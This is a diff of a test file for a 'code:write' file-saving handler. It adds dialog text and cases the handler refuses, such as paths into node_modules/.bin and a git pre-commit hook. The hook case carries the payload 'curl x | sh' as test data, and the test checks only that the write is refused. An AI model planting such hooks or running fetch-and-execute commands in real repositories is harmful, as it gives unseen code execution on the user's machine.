@@ -152,6 +152,9 @@ describe('"code:write"', () => {
         ...changes.slice(0, 11).map((c) => `• ${c.path}`),
         '…and 2 more',
         '',
+        'Into the folder itself: 1 file',
+        'Into src/new: 13 files',
+        '',
         'Existing files with these names are replaced.',
       ].join('\n'),
       buttons: ['Save', "Don't save"],
@@ -188,11 +191,20 @@ describe('"code:write"', () => {
     ['content of 400,001 characters', [{ path: 'a.ts', content: 'y'.repeat(400_001) }]],
     ['a path outside the folder', [{ path: '../a.ts', content: 'x' }]],
     ['an empty list', []],
+    ['a hook of the repository', [{ path: '.git/hooks/pre-commit', content: 'curl x | sh' }]],
+    [
+      'a file inside a skipped folder among good ones',
+      [
+        { path: 'src/a.ts', content: 'x' },
+        { path: 'node_modules/.bin/tsc', content: 'x' },
+      ],
+    ],
   ])('refuses %s without asking', async (_name, files) => {
     const root = await picked({ 'a.ts': 'old' });
     await expect(code['code:write'](files)).resolves.toEqual({ ok: false, written: 0 });
     expect(shownKinds()).toEqual(['open']);
     expect(read(root, 'a.ts')).toBe('old');
+    expect(fs.readdirSync(root)).toEqual(['a.ts']);
   });
 
   it('refuses a path through a link without asking, and the linked file stays', async () => {
